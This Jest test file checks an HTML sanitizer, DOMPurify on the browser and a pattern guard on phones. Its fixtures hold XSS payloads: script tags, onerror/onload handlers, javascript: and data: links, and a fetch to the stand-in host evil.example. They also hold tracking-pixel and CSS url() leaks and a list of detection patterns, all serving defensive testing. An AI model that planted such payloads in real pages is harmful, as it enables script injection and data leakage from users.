/**
 * @jest-environment jsdom
 */
// The linter resolves './sanitize' the browser's way, so it takes these two for one module.
// eslint-disable-next-line import/no-duplicates
import { htmlDocument as phoneDocument, sanitizeHtml as phoneSanitize } from './sanitize';
// eslint-disable-next-line import/no-duplicates
import { htmlDocument, sanitizeHtml } from './sanitize.web';

/**
 * Mixes spellings that a narrow pattern would miss: upper case, a space before the closing
 * bracket, unquoted handlers, a leading space in an href. In the last link the pattern guard first
 * removes the inner script pair, leaving href="data:text/html,", which its final replacement then
 * drops.
 */
const HOSTILE = `<!DOCTYPE html><html><head><script>window.flag = 'head'</script></head><body>
<h2>Lịch họp</h2><p style="color:red">Có mặt lúc <b>08:00</b>.</p>
<script>window.flag = 1; alert('x')</script>
<SCRIPT type="text/javascript">window.flag = 2</SCRIPT >
<img src="https://cdn.example.vn/missing.png" alt="ảnh" onerror="fetch('https://evil.example/onerror')">
<img src=x OnError=alert(1)>
<a href="javascript:alert(1)">xem</a> <a href=" JavaScript:alert(2)">xem 2</a>
<a href="https://example.com/tin" onclick="alert(3)">tin</a>
<iframe src="https://evil.example/frame"></iframe>
<form action="https://evil.example/form"><input name="otp"><button>Gửi</button></form>
<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y">
<svg onload="alert(4)"><circle r="1"/></svg>
<a href="data:text/html,<script>alert(5)</script>">data</a>
</body></html>`;

// Whatever would run, load a document or send data.
const ACTIVE = [/<script/i, /\son\w+\s*=/i, /javascript:/i, /<iframe/i, /<form/i, /<input/i, /<object/i, /<embed/i, /<svg/i, /data:text/i, /evil\.example\/(frame|form|onerror|x\.swf|y)/];

describe.each([
  ['DOMPurify (browser)', sanitizeHtml],
  ['the pattern guard (phones)', phoneSanitize],
])('%s', (_, sanitize) => {
  const safe = sanitize(HOSTILE);

  test.each(ACTIVE.map((pattern) => [pattern]))('leaves nothing matching %s', (pattern) => {
    expect(safe).not.toMatch(pattern);
  });

  test('keeps the text, its formatting, pictures and ordinary links', () => {
    expect(safe).toContain('<h2>Lịch họp</h2>');
    expect(safe).toContain('<b>08:00</b>');
    expect(safe).toMatch(/<img[^>]*src="https:\/\/cdn\.example\.vn\/missing\.png"/);
    expect(safe).toMatch(/<a[^>]*href="https:\/\/example\.com\/tin"/);
    // This is the text of a link whose javascript: address is dropped; the words must outlive the
    // href.
    expect(safe).toContain('xem');
  });
});

test('links are sent out of the app, without a referrer or a handle on the app', () => {
  const safe = sanitizeHtml('<a href="https://example.com/tin" target="_self">tin</a>');
  // The incoming target is a forbidden attribute, so this value comes from the hook that runs
  // after the attributes are cleaned.
  expect(safe).toContain('target="_blank"');
  expect(safe).toContain('rel="noopener noreferrer"');
});

test.each([
  ['browser', htmlDocument],
  ['phones', phoneDocument],
])('the %s document forbids scripts and frames even if something got through, around a sanitised body', (_, document) => {
  const doc = document('<p>x</p><script>alert(1)</script>');
  expect(doc).toContain("default-src 'none'");
  expect(doc).not.toMatch(/script-src|frame-src/);
  expect(doc).toContain('<body><p>x</p></body>');
});

// Pictures come over https, inline, or from the service itself; nothing in the styles loads at all.
const TRACKED = 'tracker.example';
describe.each([
  ['DOMPurify (browser)', sanitizeHtml],
  ['the pattern guard (phones)', phoneSanitize],
])('%s: no load a tracker could see', (_, sanitize) => {
  test.each([
    ['a pixel over plain http', `<img src="http://${TRACKED}/p.gif" width="1">`],
    ['a pixel on another port of this machine', `<img src="http://localhost:9999/p.gif?${TRACKED}">`],
    ['responsive sources', `<img src="https://cdn.example.vn/a.png" srcset="http://${TRACKED}/2x.png 2x">`],
    ['a picture element', `<picture><source srcset="https://${TRACKED}/a.webp"><img src="https://cdn.example.vn/a.png"></picture>`],
    ['a style sheet', `<style>@import url(https://${TRACKED}/a.css); p{background:url(https://${TRACKED}/b.png)}</style><p>x</p>`],
    ['a web font', `<style>@font-face{font-family:f;src:url(https://${TRACKED}/f.woff)}</style><p>x</p>`],
    ['an inline background', `<p style="color:red;background-image:url('https://${TRACKED}/bg.png')">x</p>`],
    ['an escaped inline background', `<p style="background:u\\72l(https://${TRACKED}/bg.png)">x</p>`],
    ['an image set', `<div style="background-image:image-set('https://${TRACKED}/i.png' 1x)">x</div>`],
    ['a table background', `<table background="https://${TRACKED}/t.png"><tr><td>x</td></tr></table>`],
    ['a video poster', `<video poster="https://${TRACKED}/v.png"></video>`],
  ])('%s', (_why, html) => {
    expect(sanitize(html)).not.toContain(TRACKED);
  });

  test.each([
    ['an https picture', '<img src="https://cdn.example.vn/a.png">', 'src="https://cdn.example.vn/a.png"'],
    ['a picture of the service itself', '<img src="http://localhost:8080/files/a.jpg">', 'src="http://localhost:8080/files/a.jpg"'],
    ['the colour of an inline style', '<p style="color:red;background:url(https://x.example/a.png)">x</p>', 'color:red'],
  ])('keeps %s', (_why, html, kept) => {
    expect(sanitize(html)).toContain(kept);
  });
});

test.each([
  ['browser', htmlDocument],
  ['phones', phoneDocument],
])('the %s document lets pictures load only over https, inline or from the service, and no fonts', (_, document) => {
  const policy = /content="([^"]*)"/.exec(document('<p>x</p>'))?.[1];
  expect(policy).toBe("default-src 'none'; img-src https: data: https://test.velomar.example https://dev.velomar.example https://uat.velomar.example http://localhost:8080; style-src 'unsafe-inline'; font-src 'none'");
});
